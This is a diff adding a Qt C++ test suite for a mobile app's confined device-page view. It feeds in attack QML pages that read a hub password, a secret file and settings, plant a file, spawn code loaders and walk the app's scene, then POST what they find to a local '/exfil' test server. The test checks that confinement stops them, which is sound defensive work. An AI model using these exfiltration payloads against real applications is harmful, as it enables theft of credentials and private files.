@@ -1,0 +1,320 @@
+// A device's own page (QML the device supplies) attacks the phone it is shown on: it tries to read files,
+// write files, read the hub password and the settings, create loaders, load pictures from the network and
+// climb into the application's own scene, and to send what it found to a server on 127.0.0.1. Each
+// attack first runs the way pages ran before they were confined (in the application's engine, with the
+// application's singletons) to show that it is a real one, then in the device page view, where nothing
+// reaches the server and nothing is written.
+#include "app/credentialstore.h"
+#include "app/zelkinterface.h"
+#include "mobile/application.h"
+#include "mobile/deviceuiview.h"
+#include "mobile/qmltypes.h"
+#include "mobile/qmlui.h"
+#include "scripting/deviceconfinement.h"
+
+#include "workflows/httpserver.h"
+
+#include <QQmlComponent>
+#include <QQmlEngine>
+#include <QQuickWindow>
+#include <QSettings>
+#include <QTemporaryDir>
+#include <QtTest>
+
+class TestDeviceUi : public QObject
+{
+    Q_OBJECT
+
+private slots:
+    void initTestCase();
+    void attacksFail_data();
+    void attacksFail();
+    void pageCannotClimbIntoTheApplication();
+    void honestPageWorks();
+    void installsAskFirst();
+    void cleanupTestCase();
+
+private:
+    QString fill(QString qml) const;
+    // The page as main windows created it before: in the application's engine.
+    bool runUnconfined(const QString &qml);
+    // The page in the view; false when it did not load.
+    bool runConfined(const QString &qml, DeviceUiView **viewOut = nullptr);
+
+    QTemporaryDir m_dir;
+    HttpServer m_server;
+    // Owned by the application's engine, as the application's own session is.
+    ZelkInterface *m_session = nullptr;
+    QQuickWindow *m_window = nullptr;
+    QQmlEngine *m_appEngine = nullptr;
+};
+
+void TestDeviceUi::initTestCase()
+{
+    QStandardPaths::setTestModeEnabled(true);
+    // As on a phone where local reads by request are allowed: the confined page must not depend on it.
+    qputenv("QML_XHR_ALLOW_FILE_READ", "1");
+    QVERIFY(m_dir.isValid());
+    applyAppIdentity();
+    installThemeColors(true);
+    registerQmlTypes();
+    registerMetaTypes();
+    registerUiSingletons();
+    QVERIFY(m_server.listen());
+    m_server.setAnswer("/img.png", QByteArray("not a picture"));
+
+    QFile secret(m_dir.filePath("secret.txt"));
+    QVERIFY(secret.open(QIODevice::WriteOnly));
+    secret.write("file-secret");
+    secret.close();
+    QSettings().setValue("probe", "settings-secret");
+
+    auto credentials = std::make_shared<MemoryCredentialStore>();
+    credentials->write(QStringLiteral("tcp_hub_zelk_pass"), QStringLiteral("hub-secret"));
+    m_session = ZelkInterface::create(credentials).release();
+    QCOMPARE(m_session->getLastTcpHubZelkPass(), QStringLiteral("hub-secret"));
+
+    m_appEngine = new QQmlEngine();
+    m_session->setParent(m_appEngine);
+    m_appEngine->setProperty("zelkSession", QVariant::fromValue<QObject *>(m_session));
+
+    m_window = new QQuickWindow();
+    m_window->resize(400, 600);
+    m_window->show();
+    QVERIFY(QTest::qWaitForWindowExposed(m_window));
+}
+
+void TestDeviceUi::cleanupTestCase()
+{
+    delete m_window;
+    delete m_appEngine;
+}
+
+QString TestDeviceUi::fill(QString qml) const
+{
+    return qml.replace("%SERVER%", m_server.baseUrl())
+        .replace("%SECRET%", m_dir.filePath("secret.txt"))
+        .replace("%TARGET%", m_dir.filePath("planted.txt"));
+}
+
+bool TestDeviceUi::runUnconfined(const QString &qml)
+{
+    QQmlComponent component(m_appEngine);
+    component.setData(qml.toUtf8(), QUrl("qrc:/old-way/DeviceUi.qml"));
+    QObject *page = component.create();
+    if (!page)
+        return false;
+    // Kept until the end: what it sent may still be on its way.
+    page->setParent(m_appEngine);
+    return QTest::qWaitFor([&]() { return page->property("done").toBool(); }, 10000);
+}
+
+bool TestDeviceUi::runConfined(const QString &qml, DeviceUiView **viewOut)
+{
+    auto *view = new DeviceUiView(m_window->contentItem());
+    view->setSize(QSizeF(400, 600));
+    view->setSession(m_session);
+    if (!view->load(qml, "HwUi")) {
+        qInfo().noquote() << "Refused:" << view->errorString();
+        delete view;
+        return false;
+    }
+    if (!QTest::qWaitFor([&]() { return view->pageObject()->property("done").toBool(); }, 10000))
+        return false;
+    if (viewOut)
+        *viewOut = view;
+    else
+        view->deleteLater();
+    return true;
+}
+
+namespace {
+// Every attack page: it runs its attack once it is complete and sends what it got to the server.
+const char kAttackPage[] = R"(import QtQuick 2.12
+%IMPORTS%
+import Drommel.zelk.zelkinterface 1.0
+import Drommel.zelk.utility 1.0
+Item {
+    id: page
+    property bool done: false
+    function send(what) {
+        var x = new XMLHttpRequest()
+        x.open("POST", "%SERVER%/exfil")
+        x.send(String(what))
+    }
+    Component.onCompleted: {
+        try { %ATTACK% } catch (e) { console.log("attack stopped:", e) }
+        done = true
+    }
+    %ITEMS%
+})";
+} // namespace
+
+void TestDeviceUi::attacksFail_data()
+{
+    QTest::addColumn<QString>("imports");
+    QTest::addColumn<QString>("attack");
+    QTest::addColumn<QString>("items");
+    QTest::addColumn<bool>("loadsConfined");
+
+    QTest::newRow("hub password") << "" << "send(ZelkIf.getLastTcpHubZelkPass())" << "" << true;
+    QTest::newRow("hub devices") << "" << "send(JSON.stringify(ZelkIf.getTcpHubDevs()) + ZelkIf.getLastTcpHubZelkID())"
+                                 << "" << true;
+    QTest::newRow("read file") << "" << "send(Utility.readAllFromFile(\"%SECRET%\"))" << "" << true;
+    QTest::newRow("read file by request")
+        << "" << "var r = new XMLHttpRequest(); r.onreadystatechange = function() { if (r.readyState === 4) "
+                 "page.send(r.responseText) }; r.open(\"GET\", \"file://%SECRET%\"); r.send()"
+        << "" << true;
+    QTest::newRow("write file") << ""
+                                << "send(Utility.downloadUrlEventloop(\"data:text/plain,planted\", \"%TARGET%\"))"
+                                << "" << true;
+    QTest::newRow("picture from the network")
+        << "" << "" << "Image { source: \"%SERVER%/img.png\"; onStatusChanged: page.send(status) }" << true;
+    QTest::newRow("settings") << "import Qt.labs.settings 1.0"
+                              << "send(settings.probe)" << "Settings { id: settings; property string probe }" << false;
+    QTest::newRow("loader") << "import Drommel.zelk.codeloader 1.0"
+                            << "send(loader.reloadPackageArchive().length)" << "CodeLoader { id: loader }" << false;
+    QTest::newRow("loader made later")
+        << ""
+        << "var l = Qt.createQmlObject('import Drommel.zelk.codeloader 1.0; CodeLoader {}', page); "
+           "send(l.reloadPackageArchive().length)"
+        << "" << true;
+}
+
+void TestDeviceUi::attacksFail()
+{
+    QFETCH(QString, imports);
+    QFETCH(QString, attack);
+    QFETCH(QString, items);
+    QFETCH(bool, loadsConfined);
+    const QString qml =
+        fill(QString::fromLatin1(kAttackPage).replace("%IMPORTS%", imports).replace("%ATTACK%", attack).replace("%ITEMS%", items));
+    const QString planted = m_dir.filePath("planted.txt");
+    QFile::remove(planted);
+
+    // The old way: the attack reaches the server.
+    const int before = m_server.totalHits();
+    QVERIFY(runUnconfined(qml));
+    QTRY_VERIFY_WITH_TIMEOUT(m_server.totalHits() > before, 10000);
+    QFile::remove(planted);
+
+    // Confined: nothing gets out, nothing is written.
+    const int hits = m_server.totalHits();
+    QCOMPARE(runConfined(qml), loadsConfined);
+    QTest::qWait(300);
+    QCOMPARE(m_server.totalHits(), hits);
+    QVERIFY(!QFile::exists(planted));
+}
+
+void TestDeviceUi::pageCannotClimbIntoTheApplication()
+{
+    // The application's own scene holds a secret; a page searches every item it can reach for it.
+    QQmlComponent holder(m_appEngine);
+    holder.setData("import QtQuick 2.12; Item { objectName: \"appSecret\"; property string secret: \"scene-secret\" }",
+                   QUrl("qrc:/app/Holder.qml"));
+    std::unique_ptr<QQuickItem> secretItem(qobject_cast<QQuickItem *>(holder.create()));
+    QVERIFY(secretItem);
+    secretItem->setParentItem(m_window->contentItem());
+
+    const QString qml = fill(QString::fromLatin1(kAttackPage)
+                                 .replace("%IMPORTS%", "import QtQuick.Window 2.12\nimport QtQuick.Controls 2.12")
+                                 .replace("%ITEMS%", "")
+                                 .replace("%ATTACK%",
+                                          "var seen = []; var found = [];"
+                                          "function walk(o, d) { if (!o || d > 12 || seen.indexOf(o) >= 0) return;"
+                                          "  seen.push(o); if (o.secret !== undefined) found.push(o.secret);"
+                                          "  var k = o.children || []; for (var i = 0; i < k.length; i++) walk(k[i], d + 1);"
+                                          "  walk(o.parent, d + 1); walk(o.contentItem, d + 1) }"
+                                          "walk(page, 0); walk(Window.window, 0); walk(Window.contentItem, 0);"
+                                          "walk(ApplicationWindow.window, 0); walk(Overlay.overlay, 0);"
+                                          "if (found.length) send(found.join())"));
+
+    // The old way: the page's items lived in the application's scene.
+    QQmlComponent old(m_appEngine);
+    old.setData(qml.toUtf8(), QUrl("qrc:/old-way/DeviceUi.qml"));
+    auto *oldPage = qobject_cast<QQuickItem *>(old.beginCreate(m_appEngine->rootContext()));
+    QVERIFY(oldPage);
+    oldPage->setParentItem(m_window->contentItem());
+    const int before = m_server.totalHits();
+    old.completeCreate();
+    QTRY_VERIFY_WITH_TIMEOUT(m_server.totalHits() > before, 10000);
+    delete oldPage;
+
+    const int hits = m_server.totalHits();
+    QVERIFY(runConfined(qml));
+    QTest::qWait(300);
+    QCOMPARE(m_server.totalHits(), hits);
+}
+
+void TestDeviceUi::honestPageWorks()
+{
+    // What device pages use: the device's state and configurations, the theme, the application's editors,
+    // and a button the user clicks.
+    const QString qml = R"(import QtQuick 2.12
+import QtQuick.Controls 2.12
+import Drommel.zelk.zelkinterface 1.0
+import Drommel.zelk.utility 1.0
+import "qrc:/mobile"
+Item {
+    id: page
+    anchors.fill: parent
+    property bool done: false
+    property bool clicked: false
+    property string tabTitle: "Lights"
+    property var editor: null
+    readonly property string colour: Utility.getAppHexColor("lightText")
+    readonly property bool connectedNow: ZelkIf.isPortConnected()
+    ParamEditors { id: editors }
+    Button {
+        objectName: "pageButton"
+        x: 0; y: 0; width: 200; height: 100
+        text: "Press"
+        onClicked: page.clicked = true
+    }
+    Component.onCompleted: {
+        editor = editors.createEditorMc(page, "l_current_max")
+        editor.y = 200
+        done = ZelkIf.commands() !== null && ZelkIf.mcConfig().getParamDouble("l_current_max") > 0
+    }
+})";
+    DeviceUiView *view = nullptr;
+    QVERIFY(runConfined(qml, &view));
+    QObject *page = view->pageObject();
+    QCOMPARE(view->tabTitle(), QStringLiteral("Lights"));
+    QCOMPARE(page->property("colour").toString(), Utility::getAppHexColor("lightText"));
+    QVERIFY(!page->property("connectedNow").toBool());
+    QVERIFY(page->property("editor").value<QObject *>());
+    // The page is drawn, and a click on the window reaches its button.
+    QTRY_VERIFY_WITH_TIMEOUT(!view->renderedImage().isNull(), 5000);
+    QTest::mouseClick(m_window, Qt::LeftButton, Qt::NoModifier, QPoint(100, 50));
+    QTRY_VERIFY_WITH_TIMEOUT(page->property("clicked").toBool(), 5000);
+    delete view;
+}
+
+void TestDeviceUi::installsAskFirst()
+{
+    const QString qml = R"(import QtQuick 2.12
+import Drommel.zelk.zelkinterface 1.0
+Item {
+    property bool done: false
+    property bool result: true
+    Component.onCompleted: { result = ZelkIf.fwUpdate(new ArrayBuffer(64)); done = true }
+})";
+    auto *view = new DeviceUiView(m_window->contentItem());
+    view->setSession(m_session);
+    QStringList asked;
+    connect(view, &DeviceUiView::confirmationRequested, view, [&](const QString &title, const QString &text) {
+        asked << title + ": " + text;
+        QTimer::singleShot(0, view, [view]() { view->answerConfirmation(false); });
+    });
+    QVERIFY(view->load(qml, "HwUi"));
+    QTRY_VERIFY_WITH_TIMEOUT(view->pageObject()->property("done").toBool(), 10000);
+    QCOMPARE(asked.size(), 1);
+    QVERIFY2(asked.first().contains("firmware (64 bytes)"), qPrintable(asked.first()));
+    QCOMPARE(view->pageObject()->property("result").toBool(), false);
+    QCOMPARE(m_session->getFwUploadProgress(), -1.0);
+    delete view;
+}
+
+QTEST_MAIN(TestDeviceUi)
+#include "tst_deviceui.moc"
